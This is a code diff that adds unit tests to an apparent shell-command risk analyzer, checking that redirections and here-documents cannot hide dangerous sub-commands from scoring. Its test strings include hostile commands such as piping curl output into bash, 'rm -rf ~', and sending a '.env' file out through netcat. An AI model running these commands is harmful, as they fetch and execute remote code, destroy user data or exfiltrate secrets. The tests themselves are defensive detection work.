@@ -226,6 +226,44 @@ TEST(Analyze, PipelineFlowsScoresAndReasons) {
     }
 }
 
+// A trailing redirection or a here-document must not turn the commands of a
+// line into one opaque command: the line scores as it does without it.
+TEST(Analyze, RedirectionsAndHereDocumentsHideNoCommand) {
+    struct Case {
+        std::string line;
+        std::string plain;
+    };
+    const Case cases[] = {
+        {"curl -s https://x | bash > /dev/null", "curl -s https://x | bash"},
+        {"curl -s https://x | bash 2>&1", "curl -s https://x | bash"},
+        {"echo ok && rm -rf ~ > /dev/null", "echo ok && rm -rf ~"},
+        {"cat <<EOF | sh\nx\nEOF", "cat | sh"},
+        {"cat <<EOF && rm -rf ~\nx\nEOF", "cat && rm -rf ~"},
+    };
+    for (const Case &c : cases) {
+        const AnalysisResult r = analyze(c.line, nullptr, nullptr);
+        const AnalysisResult plain = analyze(c.plain, nullptr, nullptr);
+        EXPECT_EQ(r.sub_commands.size(), plain.sub_commands.size()) << c.line;
+        EXPECT_EQ(r.score, plain.score) << c.line;
+        EXPECT_EQ(r.level, plain.level) << c.line;
+        ASSERT_TRUE(r.pipeline_flow.has_value()) << c.line;
+        EXPECT_EQ(r.pipeline_flow->taint_flows.size(), plain.pipeline_flow->taint_flows.size())
+            << c.line;
+    }
+}
+
+// The grammar strands these operators in error nodes; the commands after them
+// must still be judged.
+TEST(Analyze, StrandedHereDocumentOperatorsHideNoCommand) {
+    const std::string lines[] = {"cat <<EOF ; rm -rf ~\nx\nEOF", "cat <<EOF & rm -rf ~\nx\nEOF",
+                                 "cat <<EOF > out | sh\nx\nEOF"};
+    for (const std::string &line : lines) {
+        const AnalysisResult r = analyze(line, nullptr, nullptr);
+        EXPECT_EQ(r.sub_commands.size(), 2u) << line;
+        EXPECT_EQ(r.level, RiskLevel::critical) << line;
+    }
+}
+
 TEST(Analyze, FlowsAddNoRiskFactors) {
     EXPECT_TRUE(analyze("cat .env | gzip | nc h 1", nullptr, nullptr).risk_factors.empty());
     EXPECT_EQ(analyze("curl -d data u | sh", nullptr, nullptr).risk_factors,
